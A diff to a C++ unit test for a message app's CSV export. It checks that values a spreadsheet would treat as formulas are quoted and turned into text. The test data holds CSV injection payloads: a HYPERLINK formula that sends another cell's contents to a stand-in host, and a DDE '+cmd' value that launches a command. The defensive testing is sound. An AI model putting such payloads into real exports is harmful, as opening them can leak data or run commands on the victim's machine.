@@ -47,22 +47,7 @@ TEST(ExportMessagesCsvTest, FieldQuoting)
         {"carriage return and line feed", "a\r\nb", "\"a\r\nb\""},
         {"spaces and semicolons need no quotes", " a; b ", " a; b "},
         {"non-ASCII", QStringLiteral("Grüße"), QStringLiteral("Grüße")},
-    };
-    for (const Case &c : cases)
-        EXPECT_EQ(csvField(c.in), c.out) << c.label;
-}
-
-// Message texts, contact names and addresses come from others; written as
-// they are, a spreadsheet opening the export would run them.
-TEST(ExportMessagesCsvTest, ACellASpreadsheetWouldRunIsWrittenAsText)
-{
-    struct Case
-    {
-        const char *label;
-        QString in;
-        QString out;
-    };
-    const QList<Case> cases = {
+        // What a spreadsheet would take for a formula is quoted and made text.
         {"a link built from other cells", R"x(=HYPERLINK("http://x/?"&C2,"a"))x",
          R"x("'=HYPERLINK(""http://x/?""&C2,""a"")")x"},
         {"a command through plus", "+cmd|' /C calc'!A0", R"x("'+cmd|' /C calc'!A0")x"},
@@ -77,9 +62,14 @@ TEST(ExportMessagesCsvTest, ACellASpreadsheetWouldRunIsWrittenAsText)
         {"with quotes and lines", "=\"a\"\nb", "\"'=\"\"a\"\"\nb\""},
     };
     for (const Case &c : cases)
-        EXPECT_EQ(csvField(c.in).toStdString(), c.out.toStdString()) << c.label;
+        EXPECT_EQ(csvField(c.in), c.out) << c.label;
+}
 
-    // In every column that carries outside text.
+// Message texts, contact names and addresses come from others; written as
+// they are, a spreadsheet opening the export would run them (the cells alone
+// are in FieldQuoting).
+TEST(ExportMessagesCsvTest, ACellASpreadsheetWouldRunIsWrittenAsTextInEveryColumn)
+{
     MsgSetBuilder b;
     _MsgChat *chat = b.chat(1, "+15550001", kDate);
     _MsgHandle *h = b.handle(chat, 10, "=1+1", "@me");
